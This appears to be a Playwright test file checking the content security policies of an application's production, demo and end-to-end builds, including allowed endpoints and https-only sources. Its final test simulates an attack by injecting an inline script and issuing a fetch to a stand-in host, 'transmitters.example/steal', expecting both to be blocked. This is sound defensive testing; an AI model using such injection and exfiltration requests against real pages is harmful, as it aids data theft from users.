import { readFileSync } from 'node:fs';
import { environment as demoEnvironment } from '../src/environments/environment.demo';
import { environment as e2eEnvironment } from '../src/environments/environment.e2e';
import { environment as productionEnvironment } from '../src/environments/environment';
import type { EnvironmentRecord } from '../src/environments/environment-record';
import { E2E_PORTS } from '../playwright.config';
import { allows, inlineScripts, pagePolicy } from './support/content-policy';
import { signIn } from './support/sign-in';
import { expect, test } from './support/test';

/** Every address a build's environment names before the backend's context adds its own. */
function endpoints(environment: EnvironmentRecord): string[] {
  const { fallbackContext } = environment;
  return [
    environment.contextServiceUrl,
    fallbackContext.keycloak.url,
    fallbackContext.compatibility.url,
    ...(environment.mockServerUrl ? [environment.mockServerUrl] : []),
  ];
}

// The production page is read as `npm test` built it; the demo page from its source, which only `npm start` builds.
// The desktop-host script and its link bridge come beside the application in the stand-in builds.
const BUILDS = [
  { name: 'production', page: 'dist/app/browser/index.html', environment: productionEnvironment, host: [] },
  {
    name: 'demo',
    page: 'src/index.demo.html',
    environment: demoEnvironment,
    host: ['http://127.0.0.1:4310/desktop-host.js', 'ws://127.0.0.1:4321/events'],
  },
  {
    name: 'end-to-end',
    page: 'dist/e2e/browser/index.html',
    environment: e2eEnvironment,
    host: [`http://127.0.0.1:${E2E_PORTS.backend}/desktop-host.js`, `ws://127.0.0.1:${E2E_PORTS.bridge}/events`],
  },
] as const;

for (const build of BUILDS) {
  test(`the ${build.name} page runs scripts only from their files and connects only to its endpoints`, () => {
    const html = readFileSync(build.page, 'utf8');
    const policy = pagePolicy(html);
    expect(policy, `${build.page} carries a content security policy`).toBeDefined();
    const scriptSources = policy?.get('script-src') ?? [];
    expect(scriptSources).toContain("'self'");
    expect(
      scriptSources.filter((source) => source.startsWith("'unsafe") || source === '*' || source === 'data:'),
    ).toEqual([]);
    expect(policy?.get('default-src')).toEqual(["'self'"]);
    expect(policy?.get('object-src')).toEqual(["'none'"]);
    // Workers only from the build's own files: no worker made from a text the page was handed.
    expect(policy?.get('worker-src')).toEqual(["'self'"]);
    expect(inlineScripts(html)).toEqual([]);
    const connectSources = policy?.get('connect-src') ?? [];
    const [script, bridge] = build.host;
    for (const endpoint of [...endpoints(build.environment), ...(bridge ? [bridge] : [])]) {
      expect(allows(connectSources, endpoint), `${endpoint} is allowed`).toBe(true);
    }
    if (script) expect(allows(scriptSources, script), `${script} is allowed`).toBe(true);
    expect(allows(connectSources, 'http://192.0.2.1:4310/')).toBe(false);
  });
}

test('the shipped policy reaches out over https alone', () => {
  const policy = pagePolicy(readFileSync('dist/app/browser/index.html', 'utf8'));
  const remote = (directive: string) => (policy?.get(directive) ?? []).filter((source) => !source.startsWith("'"));
  for (const directive of ['script-src', 'connect-src', 'img-src', 'frame-src', 'worker-src']) {
    expect(
      remote(directive).filter((source) => !['data:', 'blob:'].includes(source) && !source.startsWith('https://')),
      directive,
    ).toEqual([]);
  }
  expect(allows(policy?.get('connect-src') ?? [], 'http://cloud.tavrel.com/')).toBe(false);
});

test('a script or a connection that the page did not bring is refused and reported', async ({
  page,
  policyViolations,
}) => {
  await signIn(page);
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true;';
    document.head.append(script);
    const fetched = await fetch('https://transmitters.example/steal').then(
      () => 'sent',
      () => 'refused',
    );
    return { injected: (window as unknown as { injected?: boolean }).injected === true, fetched };
  });
  expect(outcome).toEqual({ injected: false, fetched: 'refused' });
  await expect
    .poll(() => policyViolations.map(({ directive, blocked }) => [directive, blocked]))
    .toEqual([
      ['script-src-elem', 'inline'],
      ['connect-src', 'https://transmitters.example/steal'],
    ]);
  // Provoked on purpose: the watch of every test would fail this one otherwise.
  policyViolations.length = 0;
});
